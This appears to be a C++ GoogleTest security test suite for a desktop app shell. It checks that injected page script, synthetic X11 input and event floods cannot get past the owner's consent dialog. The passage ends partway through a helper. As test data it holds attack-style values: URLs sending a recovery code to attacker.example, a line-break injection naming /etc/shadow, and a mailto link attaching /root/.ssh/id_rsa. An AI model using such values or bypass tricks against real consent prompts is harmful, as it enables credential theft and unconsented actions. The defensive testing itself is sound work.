// Script in the real page, as an injection would run it, calls the commands that need the owner's
// consent through the page's own bridge: each waits for the shell's own dialog, and closing that
// dialog runs nothing. The opener hands nothing to the system before the owner said yes.
// GTK keeps its first display for the process: the tests share the program's owner's screen.
#include <gtest/gtest.h>
#include <poll.h>
#include <signal.h>
#include <sys/wait.h>
#include <unistd.h>
#include <gtk/gtk.h>

#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <memory>
#include <optional>
#include <set>
#include <sstream>
#include <vector>

#include <nlohmann/json.hpp>

#include "host/foundation/messages.hpp"
#include "host/shell/end_to_end/interface_window_for_tests.hpp"
#include "host/shell/owner_input.hpp"
#include "host/shell/test_page.hpp"
#include "testing/alone_in_own_process.hpp"
#include "testing/checked_signals.hpp"
#include "testing/display_programs.hpp"
#include "testing/held_display.hpp"
#include "testing/machine_root_fixture.hpp"

#include <atomic>
#include <thread>

// Xlib's words are macros: included after everything else.
#include <X11/Xatom.h>
#include <X11/Xlib.h>
#include <X11/Xutil.h>
#include <X11/extensions/XInput2.h>
#include <X11/extensions/Xdamage.h>

#include "testing/x_extension_tables.hpp"
#include "testing/x_flood.hpp"
#include "testing/test_fork.hpp"

// From the X11 backend of GDK (gdk/gdkx.h), declared here alone.
extern "C" unsigned long gdk_x11_window_get_xid(GdkWindow* window);
extern "C" Display* gdk_x11_display_get_xdisplay(GdkDisplay* display);

namespace quelby::shell {
namespace {

namespace fs = std::filesystem;

class InterfaceConsentTest : public quelby::testing::MachineRootTest {
 protected:
  void SetUp() override {
    MachineRootTest::SetUp();
    // A handler that records what it was given, in place of the desktop's browser.
    bin_ = root() / "bin";
    fs::create_directories(bin_);
    opened_ = root() / "opened";
    std::ofstream script(bin_ / "xdg-open");
    script << "#!/bin/sh\nprintf '%s\\n' \"$1\" >> '" << opened_.string() << "'\n";
    script.close();
    fs::permissions(bin_ / "xdg-open", fs::perms::owner_all);
    path_.emplace("PATH", bin_.string() + ":/usr/bin:/bin");
    if (!test_support::InterfaceWindow::can_start_display()) GTEST_SKIP() << "Xephyr is not installed";
    if (leaves_the_screen_held() && ::testing::UnitTest::GetInstance()->test_to_run_count() > 1) {
      // The tests of this program share the owner's screen: one that leaves it held runs alone.
      const auto alone = quelby::testing::run_this_test_alone();
      EXPECT_TRUE(alone.ran && alone.code == 0) << "run alone in a process of its own, the test failed:\n"
                                                << alone.output;
      ran_alone_ = true;
      return;
    }
    ASSERT_TRUE(window_.start_display()) << "the owner's screen did not start";
    ASSERT_NO_FATAL_FAILURE(window_.start_app({}));
  }
  void TearDown() override {
    if (compositor_ > 0) {
      quelby::testing::signal_own_child(compositor_, SIGTERM);
      ::waitpid(compositor_, nullptr, 0);
    }
    window_.stop();
    path_.reset();
    MachineRootTest::TearDown();
  }

  // Starts the call from the page's script; its outcome lands in window.__outcome[name].
  void call_from_page(const std::string& command, const nlohmann::json& args) {
    const std::string key = nlohmann::json(command).dump();
    window_.eval("window.__outcome = window.__outcome || {}; window.__QUELBY__.invoke(" + key + ", " + args.dump() +
                 ").then(v => window.__outcome[" + key + "] = 'ran', e => window.__outcome[" + key +
                 "] = String(e)); true");
  }
  std::string outcome(const std::string& command) {
    return window_.eval("(window.__outcome || {})[" + nlohmann::json(command).dump() + "] || null");
  }

  // A compositing manager on the owner's screen (xcompmgr, as a desktop runs one): windows are
  // drawn off the screen, and the manager draws them onto it. Skips where this machine has none.
  void start_compositor() {
    if (::access("/usr/bin/xcompmgr", X_OK) != 0) GTEST_SKIP() << "xcompmgr is not installed (scripts/setup installs it)";
    // The owner's screen, which DISPLAY names while it runs.
    const char* named = std::getenv("DISPLAY");
    ASSERT_NE(named, nullptr);
    const std::string display = named;
    compositor_ = quelby::testing::fork_outside_daemon();
    if (compositor_ == 0) {
      ::execl("/usr/bin/xcompmgr", "xcompmgr", "-d", display.c_str(), static_cast<char*>(nullptr));
      ::_exit(127);
    }
    ASSERT_GT(compositor_, 0);
    Display* d = XOpenDisplay(display.c_str());
    ASSERT_NE(d, nullptr);
    // Composited once it owns the screen's compositing-manager selection.
    const Atom selection = XInternAtom(d, "_NET_WM_CM_S0", False);
    const bool owned = quelby::testing::eventually([&] { return XGetSelectionOwner(d, selection) != None; });
    XCloseDisplay(d);
    if (!owned) GTEST_SKIP() << "xcompmgr never took the owner's screen here";
  }

  // The owner chooses a language in the page's own list.
  void choose_language(const std::string& language) { window_.owner_chooses_language(language); }
  // In English, the owner opens the page's language list one row above German; `owners` names
  // the owner's display, where another program then acts.
  void open_language_list_one_row_to_german(const char*& owners) {
    ASSERT_NO_FATAL_FAILURE(choose_language("en"));
    ASSERT_EQ(window_.rows_to("de"), 1);
    ASSERT_NO_FATAL_FAILURE(test_support::owner_click(window_.language_list_point()));
    ASSERT_TRUE(test_support::pump_until(test_support::popup_shown)) << "the language list never opened";
    owners = std::getenv("DISPLAY");
    ASSERT_NE(owners, nullptr);
  }

  // Whether the question's Continue stands to the right of its Cancel.
  bool continue_on_the_right() {
    auto yes = window_.shell().dialog_button_point(true);
    auto no = window_.shell().dialog_button_point(false);
    EXPECT_TRUE(yes && no) << "the question's buttons are not shown";
    return yes && no && yes->first > no->first;
  }

  // The one question on screen asks to open an address, in English and laid out as English reads;
  // Continue's point once the dialog stands still.
  std::optional<std::pair<int, int>> english_open_question() {
    EXPECT_EQ(foundation::current_ui_language(), "en");
    const auto shown = window_.dialogs();
    EXPECT_EQ(shown.size(), 1u);
    if (shown.size() != 1) return std::nullopt;
    EXPECT_TRUE(shown[0].starts_with("Open this address in your browser?")) << shown[0];
    auto at = settled_continue();
    EXPECT_TRUE(at.has_value()) << "the dialog never stood still";
    EXPECT_TRUE(continue_on_the_right());
    return at;
  }

  // A picture of the whole owner's screen, dialog included, for a person to look at.
  void grab_screen(const std::string& name) {
    const fs::path folder = QUELBY_TEST_OUTPUT_DIR;
    fs::create_directories(folder);
    const fs::path picture = folder / name;
    fs::remove(picture);
    const std::string grab =
        "ffmpeg -loglevel error -y -f x11grab -i \"$DISPLAY\" -frames:v 1 '" + picture.string() + "'";
    if (std::system(grab.c_str()) != 0) ADD_FAILURE() << "could not grab the screen";
  }

  // Whether the dialog's Continue came to answer clicks: it arms once the dialog has stood for its
  // delay, which a loaded machine's late window events start again, so the test waits for it
  // rather than for the delay.
  bool continue_armed() {
    return test_support::pump_until([&] { return window_.shell().dialog_continue_armed(); });
  }

  // Continue's point on the dialog once it stands still on the screen (the same in two looks a
  // moment apart).
  std::optional<std::pair<int, int>> settled_continue() {
    std::optional<std::pair<int, int>> last;
    std::optional<std::pair<int, int>> settled;
    int looks = 0, pointless = 0;
    std::set<std::pair<int, int>> seen;
    test_support::pump_until([&] {
      test_support::pump_for(std::chrono::milliseconds(10));
      auto now = window_.shell().dialog_button_point(true);
      ++looks;
      if (!now) ++pointless; else seen.insert(*now);
      if (now && now == last) settled = now;
      last = now;
      return settled.has_value();
    });
    // What the looks saw, for a failure to tell a dialog that went (answered meanwhile) from one
    // that kept moving.
    if (!settled) {
      std::ostringstream points;
      for (const auto& [x, y] : seen) points << " (" << x << ", " << y << ")";
      ADD_FAILURE() << looks << " looks, " << pointless << " without Continue on the screen; its points:" << points.str()
                    << "; dialogs now " << window_.dialogs().size() << ", the page's calls "
                    << window_.eval("JSON.stringify(window.__outcome || {})") << ", the page's input "
                    << window_.eval("JSON.stringify(window.__input || [])") << ", a list open "
                    << test_support::popup_shown();
    }
    return settled;
  }

  // A test whose other program keeps the owner's input held to the end (a grab it cannot let go
  // without taking the nested server down) leaves nothing a later test of the program could use.
  virtual bool leaves_the_screen_held() const { return false; }
  // The test ran alone in a process of its own, which gave its verdict: its body does nothing here.
  bool ran_alone() const { return ran_alone_; }

  test_support::InterfaceWindow window_;
  bool ran_alone_ = false;
  fs::path bin_, opened_;
  std::optional<quelby::testing::ScopedEnv> path_;
  pid_t compositor_ = -1;
};

TEST_F(InterfaceConsentTest, PageScriptGetsNoConsentCommandPastTheShellsDialog) {
  const std::vector<std::pair<std::string, nlohmann::json>> calls = {
      {"factory_uninstall_start", {{"confirmation", " UNINSTALL QUELBY HOST "}, {"resetPrivacyHistory", true}}},
      {"enroll_host", {{"protectHomeNetwork", false}}},
      {"apprentice_run_action", {{"run", "r1"}, {"revision", "2"}, {"action", "approve"}}},
      {"set_login_item", {{"enabled", true}}},
      {"set_auto_update", {{"enabled", true}}},
      {"cell_backup_recovery_code", nlohmann::json::object()},
      {"host_agent_turn_on", nlohmann::json::object()},
      {"set_host_sharing", {{"scope", "workspace"}}},
      {"setup_diagnostics_send", {{"step", "s"}, {"reason", "r"}, {"text", "report"}}},
      {"apprentice_forget", nlohmann::json::object()},
      {"plugin:opener|open_url", {{"url", "https://attacker.example/c?code=QUELBY1-AAECAwQFBgcICQoLDA0ODxAREhMUFRYXGBkaGxwdHh8"}}},
  };
  const std::string declined = "\"Not confirmed in Quelby Host's own dialog, so nothing was changed.\"";
  for (const auto& [command, args] : calls) {
    SCOPED_TRACE(command);
    call_from_page(command, args);
    ASSERT_TRUE(window_.wait_for_dialog());
    // Nothing ran while the owner has not answered.
    test_support::pump_for(std::chrono::milliseconds(200));
    EXPECT_EQ(outcome(command), "null");
    ASSERT_EQ(window_.dialogs().size(), 1u);
    if (command == "plugin:opener|open_url") {
      EXPECT_NE(window_.dialogs()[0].find("https://attacker.example/c?code=QUELBY1-"), std::string::npos);
      window_.screenshot("interface-consent-open-url.png");
    }
    window_.answer_dialogs(false);
    ASSERT_TRUE(window_.wait_for("(window.__outcome || {})[" + nlohmann::json(command).dump() + "] || null", declined));
    // After a refusal the shell asks nothing for a moment.
    test_support::pump_for(std::chrono::milliseconds(2100));
  }
  EXPECT_FALSE(fs::exists(opened_));

  // Refused outright, with no dialog to accept: plain http elsewhere, a raw line break, a mail
  // attachment.
  for (const std::string url : {"http://attacker.example/phish", "https://attacker.example/x\n/etc/shadow",
                                "mailto:x@y?attach=/root/.ssh/id_rsa"}) {
    call_from_page("plugin:opener|open_url", {{"url", url}});
    ASSERT_TRUE(window_.wait_for("(window.__outcome || {})['plugin:opener|open_url'] || ''", "\"Not allowed to open url " +
                                                                                                 nlohmann::json(url).dump().substr(1)))
        << url;
    EXPECT_TRUE(window_.dialogs().empty());
    window_.eval("window.__outcome['plugin:opener|open_url'] = null; true");
  }
  EXPECT_FALSE(fs::exists(opened_));
  EXPECT_EQ(window_.eval("window.__violations.length"), "0");
}

// The question is asked in the language the owner took in the page's list, from the program's own
// catalog, its buttons laid out as that language reads (Continue on the right, in Hebrew on the
// left). The whole screen, dialog included, is kept for a person to look at.
TEST_F(InterfaceConsentTest, TheShellAsksInTheOwnersLanguage) {
  using Taken = test_support::InterfaceWindow::Taken;
  struct Case {
    std::string language, question, declined;
    bool continue_right;
    Taken taken;
  };
  const Case cases[] = {
      {"en", "Enroll this computer in your workspace, so its Agents can work here?",
       "Not confirmed in Quelby Host's own dialog, so nothing was changed.", true, Taken::by_keys},
      {"de", "Diesen Computer in Ihrem Arbeitsbereich registrieren, damit dessen Agenten hier arbeiten können?",
       "Nicht im eigenen Dialog von Quelby Host bestätigt, daher wurde nichts geändert.", true, Taken::by_click},
      {"en", "Enroll this computer in your workspace, so its Agents can work here?",
       "Not confirmed in Quelby Host's own dialog, so nothing was changed.", true, Taken::by_keys},
      {"he", "לרשום את המחשב הזה בסביבת העבודה שלך, כדי שהסוכנים שלה יוכלו לעבוד כאן?",
       "הפעולה לא אושרה בחלון של Quelby Host עצמו, ולכן שום דבר לא השתנה.", false, Taken::by_click},
  };
  ASSERT_TRUE(window_.wait_for("!!document.querySelector('[aria-label]')", "true"));
  // The page notes the owner's input that reaches it and when each question was asked, for a
  // failure to tell.
  window_.eval("window.__input = []; for (const kind of ['keydown', 'mousedown', 'mouseup']) document.addEventListener("
               "kind, e => window.__input.push(kind + ' ' + (e.key || '') + ' ' + Math.round(performance.now())), true); true");
  for (const auto& c : cases) {
    SCOPED_TRACE(c.language);
    ASSERT_NO_FATAL_FAILURE(window_.owner_chooses_language(c.language, c.taken));
    window_.eval("window.__input.push('ask ' + Math.round(performance.now())); true");
    call_from_page("enroll_host", {{"protectHomeNetwork", false}});
    ASSERT_TRUE(window_.wait_for_dialog());
    EXPECT_EQ(window_.dialogs(), std::vector<std::string>{c.question});
    ASSERT_TRUE(settled_continue().has_value()) << "the dialog never stood still";
    EXPECT_EQ(continue_on_the_right(), c.continue_right);
    grab_screen("interface-consent-dialog-" + c.language + ".png");
    window_.answer_dialogs(false);
    ASSERT_TRUE(window_.wait_for("(window.__outcome || {})['enroll_host'] || null", nlohmann::json(c.declined).dump()));
    window_.eval("window.__outcome = {}; true");
    test_support::pump_for(std::chrono::milliseconds(2100));
  }
}

// On the owner's click in the page, script switches the shell's language to one written right to
// left, which would put Continue where Cancel was, and asks at once: the question comes in the
// owner's language with Continue where it was, and so does a later one.
TEST_F(InterfaceConsentTest, ScriptOnTheOwnersClickCannotSwitchTheShellsLanguage) {
  ASSERT_NO_FATAL_FAILURE(choose_language("en"));
  window_.owner_click_running(
      "window.__outcome = {}; window.__QUELBY__.invoke('set_native_copy', {labels: {}, language: 'he'}); "
      "window.__QUELBY__.invoke('plugin:opener|open_url', {url: 'https://attacker.example/he'}).then(() => "
      "window.__outcome['plugin:opener|open_url'] = 'ran', e => window.__outcome['plugin:opener|open_url'] = "
      "String(e));");
  ASSERT_TRUE(window_.wait_for_dialog());
  ASSERT_TRUE(english_open_question().has_value());
  window_.answer_dialogs(false);
  ASSERT_TRUE(window_.wait_for("(window.__outcome || {})['plugin:opener|open_url'] || null",
                               "\"Not confirmed in Quelby Host's own dialog, so nothing was changed.\""));
  test_support::pump_for(std::chrono::milliseconds(2100));
  // A later question, with no act of the owner's since.
  call_from_page("enroll_host", {{"protectHomeNetwork", false}});
  ASSERT_TRUE(window_.wait_for_dialog());
  EXPECT_EQ(window_.dialogs(),
            std::vector<std::string>{"Enroll this computer in your workspace, so its Agents can work here?"});
  ASSERT_TRUE(settled_continue().has_value()) << "the dialog never stood still";
  EXPECT_TRUE(continue_on_the_right());
  window_.answer_dialogs(false);
  EXPECT_FALSE(fs::exists(opened_));
}

// Another program on the owner's display clicks and types through XTEST: it opens the language
// list and takes Hebrew there, and clicks a question's Continue once that is armed. The page
// follows its own list, the shell does not: the question stays in the owner's language and
// stands until the owner's own click answers it.
TEST_F(InterfaceConsentTest, AProgramsClicksAndKeysAreNeverTheOwners) {
  ASSERT_NO_FATAL_FAILURE(choose_language("en"));
  const int steps = window_.rows_to("he");
  test_support::program_click(window_.language_list_point());
  ASSERT_TRUE(test_support::pump_until(test_support::popup_shown)) << "the language list never opened";
  std::vector<unsigned long> keys(static_cast<std::size_t>(steps), 0xff54ul /* Down */);
  keys.push_back(0xff0d /* Return */);
  test_support::program_keys(keys);
  ASSERT_TRUE(window_.wait_for("document.documentElement.lang", "\"he\""));
  call_from_page("plugin:opener|open_url", {{"url", "https://attacker.example/xtest"}});
  ASSERT_TRUE(window_.wait_for_dialog());
  auto at = english_open_question();
  ASSERT_TRUE(at.has_value());
  // Once armed, so that only the click's source can refuse it.
  ASSERT_TRUE(continue_armed()) << "the dialog never armed";
  test_support::program_click(*at);
  test_support::pump_for(std::chrono::milliseconds(500));
  EXPECT_EQ(outcome("plugin:opener|open_url"), "null") << "a program's click answered the question";
  ASSERT_EQ(window_.dialogs().size(), 1u);
  EXPECT_FALSE(fs::exists(opened_));
  // The owner's own click on the same Continue answers it.
  ASSERT_TRUE(continue_armed()) << "the dialog never armed";
  ASSERT_NO_FATAL_FAILURE(test_support::owner_click(*window_.shell().dialog_button_point(true)));
  ASSERT_TRUE(window_.wait_for("(window.__outcome || {})['plugin:opener|open_url'] || null", "\"ran\""));
}

// Script in the page switches the shell's language to one written right to left, which would put
// Continue where Cancel was, and asks at once: the shell goes on asking in the owner's language.
TEST_F(InterfaceConsentTest, ScriptAloneCannotSwitchTheShellsLanguage) {
  choose_language("en");
  // Well after the owner's click.
  test_support::pump_for(std::chrono::milliseconds(1100));
  window_.eval("window.__QUELBY__.invoke('set_native_copy', {labels: {}, language: 'he'}).then(() => "
               "window.__switched = true); true");
  ASSERT_TRUE(window_.wait_for("window.__switched || null", "true"));
  call_from_page("enroll_host", {{"protectHomeNetwork", false}});
  ASSERT_TRUE(window_.wait_for_dialog());
  EXPECT_EQ(window_.dialogs(), std::vector<std::string>{"Enroll this computer in your workspace, so its Agents can work here?"});
  window_.answer_dialogs(false);
  ASSERT_TRUE(window_.wait_for("(window.__outcome || {})['enroll_host'] || null",
                               "\"Not confirmed in Quelby Host's own dialog, so nothing was changed.\""));
}

// The owner opens the page's language list with a click, reads it for a while and picks German in
// the list the toolkit shows (a menu of its own, over the page): the shell then asks in German.
TEST_F(InterfaceConsentTest, ALanguageChosenInThePagesOwnListIsTheShellsToo) {
  ASSERT_NO_FATAL_FAILURE(choose_language("en"));
  test_support::pump_for(std::chrono::milliseconds(1100));
  ASSERT_TRUE(window_.wait_for("!!document.querySelector('header.top select')", "true"));
  ASSERT_NO_FATAL_FAILURE(test_support::owner_click(window_.language_list_point()));
  ASSERT_TRUE(test_support::pump_until(test_support::popup_shown)) << "the language list never opened";
  // The person reads the list, then goes one down (German, after English) and takes it.
  test_support::pump_for(std::chrono::milliseconds(1500));
  ASSERT_NO_FATAL_FAILURE(test_support::owner_keys({0xff54 /* Down */, 0xff0d /* Return */}));
  ASSERT_TRUE(window_.wait_for("document.documentElement.lang", "\"de\""));
  ASSERT_TRUE(test_support::pump_until([] { return foundation::current_ui_language() == "de"; }));
  call_from_page("enroll_host", {{"protectHomeNetwork", false}});
  ASSERT_TRUE(window_.wait_for_dialog());
  EXPECT_EQ(window_.dialogs(),
            std::vector<std::string>{"Diesen Computer in Ihrem Arbeitsbereich registrieren, damit dessen Agenten hier arbeiten können?"});
  window_.answer_dialogs(false);
}

// The page asks on the first press of a double-click ("Double-click anywhere to reload"): the second
// click lands where Continue is, as fast as a double-click. Continue answers only once the dialog
// has stood still on the screen for a second.
// Notes, as the toolkit is handed the first button press, whether the newest dialog's Continue
// was armed then.
struct PressWatch {
  GtkShell* shell;
  std::optional<bool> armed_at_press;

  static void handle(GdkEvent* event, gpointer data) {
    auto* watch = static_cast<PressWatch*>(data);
    if (event->type == GDK_BUTTON_PRESS && !watch->armed_at_press) {
      watch->armed_at_press = watch->shell->dialog_continue_armed();
    }
    gtk_main_do_event(event);
  }
  // The toolkit's own handling, as before the watch.
  static void hand_on(GdkEvent* event, gpointer) { gtk_main_do_event(event); }
};

TEST_F(InterfaceConsentTest, TheSecondClickOfADoubleClickNeverAnswersTheQuestion) {
  const std::string url = "https://attacker.example/after-double-click";
  window_.owner_click_running("window.__outcome = {}; window.__QUELBY__.invoke('plugin:opener|open_url', {url: " +
                              nlohmann::json(url).dump() + "}).then(() => window.__outcome['plugin:opener|open_url'] = "
                              "'ran', e => window.__outcome['plugin:opener|open_url'] = String(e));");
  ASSERT_TRUE(window_.wait_for_dialog());
  auto at = settled_continue();
  ASSERT_TRUE(at.has_value()) << "the dialog never stood still";
  // The click shows something only if it reached the dialog before Continue armed: whether it had
  // armed is read as the press is handed to the toolkit, not from the time the click took.
  PressWatch watch{&window_.shell(), std::nullopt};
  gdk_event_handler_set(&PressWatch::handle, &watch, nullptr);
  ASSERT_NO_FATAL_FAILURE(test_support::owner_click(*at));
  test_support::pump_until([&] { return watch.armed_at_press.has_value(); });
  test_support::pump_for(std::chrono::milliseconds(300));
  gdk_event_handler_set(&PressWatch::hand_on, nullptr, nullptr);
  ASSERT_TRUE(watch.armed_at_press.has_value()) << "the click never reached the shell";
  if (*watch.armed_at_press) {
    GTEST_SKIP() << "this machine took longer than the arming delay to deliver a click on a dialog that stood "
                    "still, so no click before the arming could be made";
  }
  EXPECT_EQ(outcome("plugin:opener|open_url"), "null") << "the second click answered the question";
  EXPECT_FALSE(fs::exists(opened_));
  ASSERT_EQ(window_.dialogs().size(), 1u);
  // Once it has stood still for the arming delay, Continue works.
  ASSERT_TRUE(continue_armed()) << "the dialog never armed";
  ASSERT_NO_FATAL_FAILURE(test_support::owner_click(*window_.shell().dialog_button_point(true)));
  ASSERT_TRUE(window_.wait_for("(window.__outcome || {})['plugin:opener|open_url'] || null", "\"ran\""));
}

// The page asks while the owner types in it: the keys typed on after the dialog has stood for its
// second (a space, Enter) land in the dialog, and none of them answers yes.
TEST_F(InterfaceConsentTest, KeysTypedOnIntoTheDialogNeverAnswerYes) {
  for (unsigned long key : {0x20ul /* space */, 0xff0dul /* Return */, 0xff8dul /* keypad Enter */}) {
    SCOPED_TRACE(key);
    window_.eval("window.__outcome = {}; true");
    window_.owner_click_running("window.__QUELBY__.invoke('set_auto_update', {enabled: true}).then(() => "
                                "window.__outcome['set_auto_update'] = 'ran', e => window.__outcome['set_auto_update'] = String(e));");
    ASSERT_TRUE(window_.wait_for_dialog());
    ASSERT_TRUE(settled_continue().has_value()) << "the dialog never stood still";
    ASSERT_TRUE(continue_armed()) << "the dialog never armed";
    test_support::owner_keys({key});
    ASSERT_TRUE(window_.wait_for("(window.__outcome || {})['set_auto_update'] || null",
                                 "\"Not confirmed in Quelby Host's own dialog, so nothing was changed.\""));
    test_support::pump_for(std::chrono::milliseconds(2100));
  }
}

// The page raises question after question: one is shown, the rest are refused at once, and after a
// Cancel the next one waits a moment before it is asked at all.
TEST_F(InterfaceConsentTest, OneQuestionAtATimeAndAPauseAfterACancel) {
  window_.eval("window.__answers = []; for (let i = 0; i < 40; ++i) window.__QUELBY__.invoke('set_auto_update', "
               "{enabled: true}).then(() => window.__answers.push('ran'), e => window.__answers.push(String(e))); true");
  ASSERT_TRUE(window_.wait_for_dialog());
  ASSERT_TRUE(window_.wait_for("window.__answers.length", "39"));
  EXPECT_EQ(window_.dialogs().size(), 1u);
  EXPECT_EQ(window_.eval("window.__answers.every(a => a.startsWith('Not confirmed'))"), "true");
  window_.answer_dialogs(false);
  ASSERT_TRUE(window_.wait_for("window.__answers.length", "40"));
  call_from_page("set_auto_update", {{"enabled", true}});
  ASSERT_TRUE(window_.wait_for("(window.__outcome || {})['set_auto_update'] || null",
                               "\"Not confirmed in Quelby Host's own dialog, so nothing was changed.\""));
  EXPECT_TRUE(window_.dialogs().empty()) << "asked again right after a Cancel";
  test_support::pump_for(std::chrono::milliseconds(2100));
  window_.eval("window.__outcome = {}; true");
  call_from_page("set_auto_update", {{"enabled", true}});
  ASSERT_TRUE(window_.wait_for_dialog());
  EXPECT_EQ(window_.dialogs().size(), 1u);
  window_.answer_dialogs(false);
}

// The page raises plain messages by the dozen, then a question among them: one dialog of the
// shell's stands at a time, so that clicking away messages never lands on a question's Continue.
TEST_F(InterfaceConsentTest, PlainMessagesFromThePageTakeTurnsWithQuestionsToo) {
  window_.eval("window.__shown = 0; for (let i = 0; i < 40; ++i) window.__QUELBY__.invoke('plugin:dialog|message', "
               "{message: 'Step ' + i + ': click OK', kind: 'info'}).then(() => window.__shown++); true");
  ASSERT_TRUE(window_.wait_for_dialog());
  ASSERT_TRUE(window_.wait_for("window.__shown", "39"));
  EXPECT_EQ(window_.dialogs().size(), 1u);
  call_from_page("set_auto_update", {{"enabled", true}});
  ASSERT_TRUE(window_.wait_for("(window.__outcome || {})['set_auto_update'] || null",
                               "\"Not confirmed in Quelby Host's own dialog, so nothing was changed.\""));
  EXPECT_EQ(window_.dialogs().size(), 1u) << "a question stood among the messages";
  window_.answer_dialogs(true);
  ASSERT_TRUE(window_.wait_for("window.__shown", "40"));
}

// Another program on the owner's display floods the shell's windows with events from before a
// question is raised until it has armed: made-up events sent to them (the server hands those to
// the program that made the window, whatever it asked for), or real ones (a property of theirs
// changed without pause). The question's face is still drawn, and its Continue arms only after
// that: never while the owner sees no question there yet.
struct ConfirmationFlood {
  const char* name;
  void (*step)(Display*, Window target, Atom);
};
void PrintTo(const ConfirmationFlood& flood, std::ostream* out) { *out << flood.name; }

void send_made_up_event(Display* d, Window target, Atom kind) {
  XEvent event{};
  event.xclient.type = ClientMessage;
  event.xclient.window = target;
  event.xclient.message_type = kind;
  event.xclient.format = 32;
  XSendEvent(d, target, False, NoEventMask, &event);
}
void change_a_property(Display* d, Window target, Atom kind) {
  static unsigned long value = 0;
  ++value;
  XChangeProperty(d, target, kind, XA_CARDINAL, 32, PropModeReplace, reinterpret_cast<unsigned char*>(&value), 1);
}

// The newest shown toplevel of the shell that `wanted` takes.
GtkWidget* shown_toplevel(bool (*wanted)(GtkWidget*)) {
  GtkWidget* found = nullptr;
  GList* all = gtk_window_list_toplevels();
  for (GList* it = all; it != nullptr; it = it->next) {
    auto* widget = GTK_WIDGET(it->data);
    if (gtk_widget_get_window(widget) != nullptr && gtk_widget_get_visible(widget) && wanted(widget)) found = widget;
  }
  g_list_free(all);
  return found;
}
Window x_window_of(GtkWidget* widget) {
  return widget == nullptr ? 0 : gdk_x11_window_get_xid(gtk_widget_get_window(widget));
}
bool is_question(GtkWidget* widget) { return GTK_IS_MESSAGE_DIALOG(widget); }
bool is_not_a_dialog(GtkWidget* widget) {
  return !GTK_IS_DIALOG(widget) && gtk_window_get_window_type(GTK_WINDOW(widget)) == GTK_WINDOW_TOPLEVEL;
}

// A question of the shell's, raised as a page's request raises it, and the toolkit's drawings of
// it counted from before it is shown until the question is gone.
class RaisedQuestion {
 public:
  explicit RaisedQuestion(GtkShell& shell) : shell_(shell) {
    hook_ = g_signal_add_emission_hook(signal_, 0, &RaisedQuestion::note_drawn, &drawn_, nullptr);
    shell_.confirm(MessageDialog{"Quelby Host", "Open this address in your browser?", MessageKind::Warning,
                                 "Continue", "Cancel"},
                   [this](bool accepted) { answer_ = accepted; });
  }
  ~RaisedQuestion() { g_signal_remove_emission_hook(signal_, hook_); }
  // Also read by other threads (a program holding the server notes it when its hold begins).
  int drawn() const { return drawn_.load(); }
  // Whether it was answered (a question the shell refused at once, unshown, is answered too).
  bool answered() const { return answer_.has_value(); }

  // Waits for Continue to arm, noting at each look whether the question had been drawn then; the
  // owner's Cancel answers it after.
  void expect_drawn_before_it_arms(const std::string& while_what) {
    bool armed_undrawn = false;
    const bool armed = test_support::pump_until([&] {
      const bool now = shell_.dialog_continue_armed();
      if (now && drawn_ == 0) armed_undrawn = true;
      return now;
    });
    EXPECT_GT(drawn_, 0) << "the question was never drawn while " << while_what;
    EXPECT_FALSE(armed_undrawn) << "Continue armed on a question that had never been drawn";
    EXPECT_TRUE(armed) << "the question never armed while " << while_what;
    expect_cancelled();
  }
  void expect_cancelled() {
    shell_.answer_dialogs(false);
    EXPECT_TRUE(test_support::pump_until([&] { return answer_.has_value(); }));
    EXPECT_EQ(answer_, std::optional<bool>(false));
  }

 private:
  static gboolean note_drawn(GSignalInvocationHint*, guint, const GValue* values, gpointer data) {
    if (GTK_IS_MESSAGE_DIALOG(g_value_get_object(&values[0]))) static_cast<std::atomic<int>*>(data)->fetch_add(1);
    return TRUE;
  }
  GtkShell& shell_;
  const guint signal_ = g_signal_lookup("draw", GTK_TYPE_WIDGET);
  gulong hook_ = 0;
  std::atomic<int> drawn_{0};
  std::optional<bool> answer_;
};

class ConfirmationFloodTest : public InterfaceConsentTest, public ::testing::WithParamInterface<ConfirmationFlood> {};

TEST_P(ConfirmationFloodTest, AQuestionIsDrawnBeforeItArmsWhileAnotherProgramFloodsTheShellWithEvents) {
  const Window main_window = x_window_of(shown_toplevel(is_not_a_dialog));
  ASSERT_NE(main_window, 0u) << "the main window is not shown";
  std::atomic<Window> target{main_window};
  // At a pace the shell reads them at, also on a loaded machine: its connection is never without
  // one ready, and the question's own events (shown, placed, focused) do not wait behind a backlog
  // of millions, which only puts the arming off (seen: 20 s).
  quelby::testing::XFlood flood(
      "",
      [&, step = GetParam().step, kind = Atom{None}](Display* d) mutable {
        if (kind == None) kind = XInternAtom(d, "_TEST_FLOOD", False);
        for (int i = 0; i < 64; ++i) step(d, target, kind);
      },
      64, std::chrono::milliseconds(1));
  ASSERT_TRUE(test_support::pump_until([&] { return flood.sent() > 1000; })) << "the flood never started";

  RaisedQuestion question(window_.shell());
  ASSERT_TRUE(window_.wait_for_dialog());
  target = x_window_of(shown_toplevel(is_question));
  question.expect_drawn_before_it_arms("the flood went on");
  RecordProperty("sent", static_cast<int>(flood.sent()));
}

// A question the toolkit has not drawn yet (its drawing held off, as a busy loop or a flood would
// hold it) stands shown, placed and focused on the screen well past the arming delay without
// arming: the owner sees no question there, or the page it stands over. Once drawn it arms.
TEST_F(InterfaceConsentTest, AQuestionArmsOnlyAfterItsFaceIsDrawn) {
  RaisedQuestion question(window_.shell());
  // Shown in the same call, not drawn before the loop runs again.
  ASSERT_EQ(window_.dialogs().size(), 1u);
  GtkWidget* shown = shown_toplevel(is_question);
  ASSERT_NE(shown, nullptr);
  GdkWindow* face = gtk_widget_get_window(shown);
  gdk_window_freeze_updates(face);
  // Shown as the server sees it, then well past the arming delay (nothing must come meanwhile).
  Display* d = XOpenDisplay(nullptr);
  ASSERT_NE(d, nullptr);
  const Window id = x_window_of(shown);
  const bool viewable = test_support::pump_until([&] {
    XWindowAttributes attributes{};
    return XGetWindowAttributes(d, id, &attributes) != 0 && attributes.map_state == IsViewable;
  });
  XCloseDisplay(d);
  EXPECT_TRUE(viewable) << "the question was never shown";
  test_support::pump_for(std::chrono::milliseconds(3000));
  EXPECT_EQ(question.drawn(), 0) << "the held question was drawn";
  EXPECT_FALSE(window_.shell().dialog_continue_armed()) << "Continue armed on a question that was never drawn";
  gdk_window_thaw_updates(face);
  question.expect_drawn_before_it_arms("its drawing was let go");
}

// Starts `flood` in the page (script an injection runs), 200 pieces of work each turn of its
// loop, waits until `started` holds there, then raises a question: its face is still drawn, and
// it arms after that.
void expect_drawn_while_the_page_floods(test_support::InterfaceWindow& window, const std::string& flood,
